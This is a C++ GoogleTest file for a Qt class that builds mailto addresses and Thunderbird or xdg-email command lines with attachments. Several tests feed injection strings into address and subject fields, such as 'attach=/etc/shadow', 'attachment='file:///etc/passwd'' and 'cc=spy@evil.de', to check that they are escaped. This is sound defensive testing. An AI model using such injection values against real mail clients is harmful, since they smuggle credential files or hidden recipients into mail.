#include "common/MailRequest.h"

#include "support/QtPrinters.h"
#include "support/TempFolder.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QStandardPaths>
#include <QUrlQuery>

#include <gtest/gtest.h>

using namespace Qt::StringLiterals;

namespace {

TEST(MailRequest, OtherMailProgramsGetAMailtoAddress) {
    const MailRequest request =
        MailRequest::compose(u"Host"_s, u" info@stadtwerke.de "_s, u"Stromversorger"_s);
    EXPECT_FALSE(request.startsProgram);
    EXPECT_EQ(request.address.toEncoded(),
              QByteArray("mailto:info@stadtwerke.de?subject=Stromversorger"));
}

TEST(MailRequest, ThunderbirdGetsOneComposeArgument) {
    const MailRequest request = MailRequest::compose(
        u"/usr/bin/thunderbird"_s, u"info@stadtwerke.de"_s, u" Stromversorger "_s);
    EXPECT_TRUE(request.startsProgram);
    EXPECT_EQ(request.program, u"/usr/bin/thunderbird"_s);
    EXPECT_EQ(request.arguments,
              QStringList({u"-compose"_s, u"to=info@stadtwerke.de,subject=Stromversorger"_s}));
}

TEST(MailRequest, BlanksStayBlanks) {
    EXPECT_EQ(
        MailRequest::compose(u"/opt/thunderbird/thunderbird"_s, u"a@b.de"_s, u"Strom und Gas"_s)
            .arguments[1],
        u"to=a@b.de,subject=Strom und Gas"_s);
    const QUrl address = MailRequest::compose(QString(), u"a@b.de"_s, u"Strom und Gas "_s).address;
    EXPECT_EQ(address.toEncoded(), QByteArray("mailto:a@b.de?subject=Strom%20und%20Gas%20"));
    EXPECT_EQ(address.query(QUrl::FullyDecoded), u"subject=Strom und Gas "_s);
}

// Stored data must not add recipients, headers or attachments.
TEST(MailRequest, FieldValuesCannotAddFields) {
    const MailRequest mailto = MailRequest::compose(u"evolution"_s, u"a@b.de?cc=x@y.de"_s,
                                                    u"Strom&attach=/etc/passwd#x"_s);
    EXPECT_EQ(
        mailto.address.toEncoded(),
        QByteArray("mailto:a@b.de%3Fcc%3Dx@y.de?subject=Strom%26attach%3D%2Fetc%2Fpasswd%23x"));

    const MailRequest thunderbird = MailRequest::compose(
        u"/usr/bin/thunderbird"_s, u"a@b.de,attachment='file:///etc/passwd'"_s, u"x\",cc=y"_s);
    ASSERT_EQ(thunderbird.arguments.size(), 2);
    EXPECT_EQ(
        thunderbird.arguments[1],
        u"to=a@b.de%2Cattachment%3D%27file%3A%2F%2F%2Fetc%2Fpasswd%27,subject=x%22%2Ccc%3Dy"_s);
}

TEST(MailRequest, ThunderbirdIsKnownByItsFileName) {
    EXPECT_TRUE(MailRequest::isThunderbird(u"/usr/lib/thunderbird/thunderbird"_s));
    EXPECT_TRUE(MailRequest::isThunderbird(u"/snap/bin/Thunderbird-esr"_s));
    EXPECT_FALSE(MailRequest::isThunderbird(u"/home/thunderbird/evolution"_s));
    EXPECT_FALSE(MailRequest::isThunderbird(u"Host"_s));
}

// A letter in a folder whose name holds blanks, umlauts and the characters that separate
// Thunderbird's compose fields.
QString attachmentIn(const TempFolder& folder) {
    const QString dir = folder.path(u"Mein Ordner, 'Briefe'"_s);
    QDir().mkpath(dir);
    const QString path = dir + u"/Kündigung März & Co.pdf"_s;
    writeWholeFile(path, "%PDF-1.4\n");
    return path;
}

TEST(MailRequest, ThunderbirdGetsTheLetterAsAFullyEncodedFileUrl) {
    TempFolder folder;
    const QString path = attachmentIn(folder);
    const MailRequest request =
        MailRequest::withAttachment(u"/usr/bin/thunderbird"_s, u"kuendigung@sw.de"_s,
                                    u"Kündigung,attachment='file:///etc/passwd'"_s, path);
    ASSERT_TRUE(request.startsProgram);
    EXPECT_EQ(request.program, u"/usr/bin/thunderbird"_s);
    ASSERT_EQ(request.arguments.size(), 2);
    EXPECT_EQ(request.arguments[0], u"-compose"_s);
    const QStringList fields = request.arguments[1].split(u',');
    ASSERT_EQ(fields.size(), 3) << request.arguments[1].toStdString();
    EXPECT_EQ(fields[0], u"to=kuendigung@sw.de"_s);
    EXPECT_EQ(fields[1],
              u"subject=K%C3%BCndigung%2Cattachment%3D%27file%3A%2F%2F%2Fetc%2Fpasswd%27"_s);
    ASSERT_TRUE(fields[2].startsWith(u"attachment=file:///"_s));
    const QString url = fields[2].sliced(QStringLiteral("attachment=").size());
    // Nothing but unreserved characters, slashes and escapes: no blank, quote or comma.
    for (const QChar c : url.sliced(7))
        EXPECT_TRUE(c.isLetterOrNumber() || QStringView(u"-._~/%").contains(c)) << c.toLatin1();
    EXPECT_EQ(QUrl::fromEncoded(url.toLatin1(), QUrl::StrictMode).toLocalFile(), path);
}

// xdg-email builds the mailto address for the mail program from the argument list; its hook
// on the search path takes that address in place of a mail program.
QUrl mailtoFromXdgEmail(const TempFolder& folder, const MailRequest& request) {
    const QString hookFolder = folder.path(u"hook"_s);
    QDir().mkpath(hookFolder);
    const QString received = folder.path(u"mailto.txt"_s);
    const QString hook = hookFolder + u"/xdg-email-hook.sh"_s;
    writeWholeFile(hook, "#!/bin/sh\nprintf '%s' \"$1\" > '" + received.toUtf8() + "'\n");
    QFile::setPermissions(hook, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);

    const QString xdgEmail =
        QStandardPaths::findExecutable(request.program, {u"/usr/bin"_s, u"/usr/local/bin"_s});
    EXPECT_FALSE(xdgEmail.isEmpty()) << "xdg-utils is missing";
    QProcess process;
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    environment.insert(u"PATH"_s, hookFolder + u":/usr/bin:/bin"_s);
    process.setProcessEnvironment(environment);
    process.start(xdgEmail, request.arguments);
    EXPECT_TRUE(process.waitForFinished(20000));
    EXPECT_EQ(process.exitCode(), 0) << process.readAllStandardError().toStdString();
    return QUrl::fromEncoded(readWholeFile(received), QUrl::StrictMode);
}

TEST(MailRequest, OtherMailProgramsGetTheLetterThroughXdgEmail) {
    TempFolder folder;
    const QString path = attachmentIn(folder);
    const MailRequest request = MailRequest::withAttachment(
        u"evolution"_s, u" -x@sw.de?cc=spy@evil.de&attach=/etc/shadow "_s,
        u"Kündigung & attach=/etc/passwd ?cc=spy@evil.de --body x"_s, path);
    ASSERT_TRUE(request.startsProgram);
    EXPECT_EQ(request.program, u"xdg-email"_s);
    EXPECT_EQ(
        request.arguments,
        QStringList({u"--utf8"_s, u"--subject"_s,
                     u"Kündigung & attach=/etc/passwd ?cc=spy@evil.de --body x"_s, u"--attach"_s,
                     path, u"mailto:-x@sw.de%3Fcc%3Dspy@evil.de%26attach%3D%2Fetc%2Fshadow"_s}));

    const QUrl mailto = mailtoFromXdgEmail(folder, request);
    EXPECT_EQ(mailto.scheme(), u"mailto"_s);
    EXPECT_EQ(mailto.path(QUrl::FullyDecoded), u"-x@sw.de?cc=spy@evil.de&attach=/etc/shadow"_s);
    const QUrlQuery query(mailto);
    EXPECT_EQ(query.queryItems(QUrl::FullyDecoded),
              (QList<std::pair<QString, QString>>{
                  {u"subject"_s, u"Kündigung & attach=/etc/passwd ?cc=spy@evil.de --body x"_s},
                  {u"attach"_s, path}}));
}

TEST(MailRequest, XdgEmailGetsNoEmptySubject) {
    const MailRequest request =
        MailRequest::withAttachment(QString(), QString(), u"  "_s, u"/tmp/a.pdf"_s);
    EXPECT_EQ(request.arguments,
              QStringList({u"--utf8"_s, u"--attach"_s, u"/tmp/a.pdf"_s, u"mailto:"_s}));
}

} // namespace
